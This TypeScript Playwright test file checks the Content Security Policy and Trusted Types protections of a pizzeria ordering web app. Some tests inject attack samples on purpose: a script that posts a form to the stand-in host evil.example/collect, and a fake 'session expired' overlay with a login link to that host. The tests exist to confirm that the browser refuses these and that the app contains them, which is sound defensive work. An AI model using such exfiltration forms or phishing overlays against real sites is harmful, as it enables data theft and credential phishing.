import { fileURLToPath } from 'node:url';
import type { Page } from 'playwright-core';
import { describe, expect, it } from 'vitest';
import { recordViolations, usePhoneSuite, violations } from './harness';
import { addAsItIs, noMask, openCheckout, settled, startLoggedIn } from './orderingSteps';

const SHELL_CONTACTS_DATA = fileURLToPath(new URL('../../server/data/brevano-shell-contacts.json', import.meta.url));
const TWO_CONTACTS_DATA = fileURLToPath(new URL('../../server/data/brevano-two-contacts.json', import.meta.url));

const DEMO_USER = { email: 'mario.rossi@example.it', password: 'Brevano-Demo-2026' };


async function openTab(page: Page, title: string): Promise<void> {
  await page.locator('#appContainer [role="tab"]', { hasText: title }).click();
  // Collects only the animations that exist right after the click. Going on sooner could tap a
  // screen that is still sliding.
  await page.evaluate(() => Promise.all(document.getAnimations().map((animation) => animation.finished)));
}

async function back(page: Page): Promise<void> {
  await page.locator('#headerBackButton').click();
  await page.evaluate(() => Promise.all(document.getAnimations().map((animation) => animation.finished)));
}

describe('the content policy in the phone', () => {
  const suite = usePhoneSuite();

  it('comes with the page and its answer, and no screen of the app breaks it', async () => {
    const phone = await suite.openPhone();
    const { page } = phone;
    // Has to come before goto: an init script runs only in documents loaded after it is added,
    // ahead of their own scripts.
    await phone.context.addInitScript(recordViolations);
    const answer = await page.goto(suite.server().url);
    const meta = await page.locator('meta[http-equiv="Content-Security-Policy"]').getAttribute('content');
    expect(meta).toContain("require-trusted-types-for 'script'");
    // The header must repeat the meta policy word for word and add frame-ancestors, a directive
    // browsers ignore in a meta element.
    expect(answer?.headers()['content-security-policy']).toBe(`${meta}; frame-ancestors 'none'`);
    expect(answer?.headers()['referrer-policy']).toBe('no-referrer');

    await page.getByText('Benvenuti da Pizzeria Brevano', { exact: false }).waitFor();
    // A missing image gives undefined and keeps the wait going. Once the load has ended, a refusal
    // of the logo would already be on record.
    await page.waitForFunction(() => document.querySelector<HTMLImageElement>('#homeLogo img')?.complete);
    // Stands on both sides of the comparison below, so it cannot fail the test; it only tells a
    // reader of the diff which screens were visited.
    const shown: string[] = ['Home'];
    for (const tab of ['Gallery', 'Notifiche', 'Contatti']) {
      await openTab(page, tab);
      shown.push(tab);
    }
    // Contatti is the open tab by now, so the notifications are counted in the document instead of
    // being awaited as visible.
    await page.waitForFunction(() => document.querySelectorAll('.app-notification').length > 0);
    await page.locator('#Contacts0_1Container .tk-list-item').first().click();
    await page.locator('#Contacts0_1ContactDetailTpl').waitFor();
    await back(page);
    shown.push('contact list and detail page');

    await openTab(page, 'Il mio profilo');
    await page.locator('#registrationLoginSelectorRegisterButton').click();
    await page.locator('#auth0_2RegistrationForm').waitFor();
    await back(page);
    await page.locator('#registrationLoginSelectorLoginButton').click();
    const form = page.locator('#auth0_2LogInForm');
    await form.locator('input[name="email"]').fill(DEMO_USER.email);
    await form.locator('input[name="password"]').fill(DEMO_USER.password);
    await page.locator('#loginFormSubmitButton').click();
    const box = page.locator('.tk-messagebox', { hasText: 'Login effettuato' });
    await box.locator('[data-button="ok"]').click();
    await page.locator('#auth0_2ReservedAreaActionList .tk-list-item', { hasText: 'Modifica Profilo' }).click();
    await page.locator('#auth0_2UpdateForm').waitFor();
    await back(page);
    shown.push('registration, login, profile and update forms');

    await openTab(page, 'Home');
    await page.locator('#goToVelmoraBtn').click();
    await page.locator('.vel-category', { hasText: 'Pizze Rosse' }).click();
    await page.locator('#velmoraAreaList .vel-product').first().click();
    await page.locator('#addModifyPanel').waitFor();
    await page.locator('#modifyIngredientsBtn').click();
    await page.locator('#velmora0_1ModifyForm').waitFor();
    shown.push('catalogue, product popup and ingredient form');

    // Must stay ahead of the deliberate refusal below, which adds a report. Chromium also logs
    // policy violations as console errors, so the two lists back each other up.
    expect({ shown, violations: await violations(page), errors: phone.consoleErrors }).toEqual({ shown, violations: [], errors: [] });

    // The policy is in force, and its reports reach the record: markup written past the app's own policies is refused.
    const written = await page.evaluate(() => {
      // Under Trusted Types enforcement a plain string given to insertAdjacentHTML throws, and the
      // catch turns that into a value the test can compare.
      try {
        document.body.insertAdjacentHTML('beforeend', '<b>scritto</b>');
        return 'written';
      } catch {
        return 'refused';
      }
    });
    expect(written).toBe('refused');
    const reports = await violations(page);
    // Needed because every() is true for an empty list, so the next line alone would pass with no
    // report at all.
    expect(reports.length).toBeGreaterThan(0);
    expect(reports.every((report) => report.startsWith('require-trusted-types-for refused'))).toBe(true);
  });

  it('lets no script send a form anywhere or frame a page, the app’s own included', async () => {
    const phone = await suite.openPhone();
    await phone.context.addInitScript(recordViolations);
    const { page } = phone;
    await page.goto(suite.server().url);
    await page.locator('#home').waitFor();
    await page.evaluate((origin) => {
      const form = document.createElement('form');
      form.method = 'post';
      form.action = 'https://evil.example/collect';
      document.body.append(form);
      form.submit();
      const frame = document.createElement('iframe');
      frame.src = `${origin}/`;
      document.body.append(frame);
    }, suite.server().origin);
    await page.waitForFunction(() => (window as unknown as { __violations: string[] }).__violations.length >= 2);

    // The page's header and its meta tag each report what they refuse.
    expect([...new Set((await violations(page)).map((report) => report.split(' ')[0]))].sort()).toEqual(['form-action', 'frame-src']);
    expect(page.url()).toBe(suite.server().url);
  });

  it('is not broken by the connection-error page either', async () => {
    const phone = await suite.openPhone();
    await phone.context.addInitScript(recordViolations);
    // Fails the request as a lost connection would. The aborted load logs a console error of its
    // own, so this test compares the violations only.
    await phone.context.route('**/mobile2.0/appdefinitiondata', (route) => route.abort('internetdisconnected'));
    await phone.page.goto(suite.server().url);
    await phone.page.getByText('Assicurarsi di essere connessi', { exact: false }).waitFor();

    expect(await violations(phone.page)).toEqual([]);
  });

  it('is not broken on the way of an order: cart, checkout, success page and past orders', async () => {
    const phone = await suite.openPhone();
    await phone.context.addInitScript(recordViolations);
    const { page } = phone;
    // This step does the navigation, which is why the recorder is added above it.
    await startLoggedIn(page, suite.server().url);
    await noMask(page);
    await addAsItIs(page, 'Pizze Rosse', 'Margherita');
    await openCheckout(page);
    await page.locator('#orderFormSubmitBtn').click();
    await page.locator('#successOrderTeaser').waitFor();
    await noMask(page);
    await settled(page);
    await page.locator('#goToOldOrderBtn').click();
    await settled(page);
    await page.locator('#auth0_2ReservedAreaActionList .tk-list-item', { hasText: 'Archivio Ordini' }).click();
    await page.locator('.velmora-order-block').first().waitFor();

    expect({ violations: await violations(page), errors: phone.consoleErrors }).toEqual({ violations: [], errors: [] });
  });

  it("shows a description's harmless looks, drops its other styles, and nothing is refused", async () => {
    const phone = await suite.openPhone();
    const { context, page } = phone;
    await context.addInitScript(recordViolations);
    await context.route('**/mobile2.0/appdefinitiondata', async (route) => {
      const answer = await route.fetch();
      const json = (await answer.json()) as { appDefinition: { description: string }[] };
      json.appDefinition[0]!.description =
        '<p style="color:#b3261e;text-align:center;font-size:24px;position:fixed;top:0;z-index:9999">Rosso</p>' +
        '<p style="font-weight:bold;font-style:italic;text-decoration:underline;background:#ffeb3b url(https://evil.example/x.png);width:4000px;font-size:300px">Grassetto</p>';
      await route.fulfill({ response: answer, json });
    });
    await page.goto(suite.server().url);
    await page.locator('#appDefinition').getByText('Grassetto').waitFor();
    const looks = (text: string) =>
      page.locator('#appDefinition p', { hasText: text }).evaluate((element) => {
        const style = getComputedStyle(element);
        return {
          color: style.color, textAlign: style.textAlign, fontSize: style.fontSize, position: style.position, zIndex: style.zIndex,
          fontWeight: style.fontWeight, fontStyle: style.fontStyle, decoration: style.textDecorationLine,
          background: style.backgroundColor, image: style.backgroundImage, width: element.getBoundingClientRect().width <= innerWidth,
        };
      });

    expect(await looks('Rosso')).toMatchObject({ color: 'rgb(179, 38, 30)', textAlign: 'center', fontSize: '24px', position: 'static', zIndex: 'auto' });
    expect(await looks('Grassetto')).toMatchObject({
      fontWeight: '700', fontStyle: 'italic', decoration: 'underline', background: 'rgb(255, 235, 59)', image: 'none', width: true,
    });
    expect({ violations: await violations(page), errors: phone.consoleErrors }).toEqual({ violations: [], errors: [] });
  });

  it('keeps a description that dresses up as the app inside its own box', async () => {
    const { context, page } = await suite.openPhone();
    // Fetches the server's real answer and swaps only the first description, so the rest of the
    // app starts as usual.
    await context.route('**/mobile2.0/appdefinitiondata', async (route) => {
      const answer = await route.fetch();
      const json = (await answer.json()) as { appDefinition: { description: string }[] };
      json.appDefinition[0]!.description =
        '<div class="tk-mask" id="appContainer" style="position:fixed;inset:0;z-index:9999;margin:-2000px">' +
        '<p class="tk-mask-message">Sessione scaduta</p><a class="app-primary" href="https://evil.example">Accedi</a></div>' +
        '<table><tr><td>Margherita</td><td>7,00</td></tr></table>';
      await route.fulfill({ response: answer, json });
    });
    await page.goto(suite.server().url);
    const box = page.locator('#appDefinition');
    await box.getByText('Sessione scaduta').waitFor();
    // The splash has to be gone before the hit test below, or it could be the topmost element at
    // the probed point.
    await page.locator('#splash').waitFor({ state: 'detached' });

    // Paint containment makes the box the containing block even for position:fixed children and
    // clips them at its edge, so the inset and z-index in the description cannot cover the screen.
    expect(await box.evaluate((element) => [getComputedStyle(element).contain, getComputedStyle(element).overflow])).toEqual(['paint', 'hidden']);
    // The description carries the id appContainer too; a count of 1 shows that no second element
    // with it reached the document.
    expect(await page.locator('#appContainer').count()).toBe(1);
    // Probes the centre of the first tab: one that starts at x = 100 and is 80 wide is tested at x
    // = 140.
    const tabBarStillOnTop = await page.evaluate(() => {
      const tab = document.querySelector('.tk-tabbar [role="tab"]')!.getBoundingClientRect();
      return document.elementFromPoint(tab.x + tab.width / 2, tab.y + tab.height / 2)?.closest('.tk-tabbar') !== null;
    });
    expect(tabBarStillOnTop).toBe(true);
  });
});

// Each row holds the title, the server's data file, an optional button to tap and the selector
// that proves the screen is shown. An undefined button means that opening the Contatti tab is
// enough.
describe.each([
  ['the shell’s contact page and the about page', SHELL_CONTACTS_DATA, '#customInfoButton', '#appVersion'],
  ['the two-contact layout', TWO_CONTACTS_DATA, undefined, '#Contacts0_1TwoContactContainer'],
])('the content policy on %s', (_screens, dataFile, opener, shownSelector) => {
  const suite = usePhoneSuite({ dataFile });

  it('is not broken', async () => {
    const phone = await suite.openPhone();
    await phone.context.addInitScript(recordViolations);
    const { page } = phone;
    await page.goto(suite.server().url);
    await page.getByText('Benvenuti', { exact: false }).waitFor();
    await openTab(page, 'Contatti');
    if (opener) await page.locator(opener).click();
    await page.locator(shownSelector).waitFor();

    expect({ violations: await violations(page), errors: phone.consoleErrors }).toEqual({ violations: [], errors: [] });
  });
});
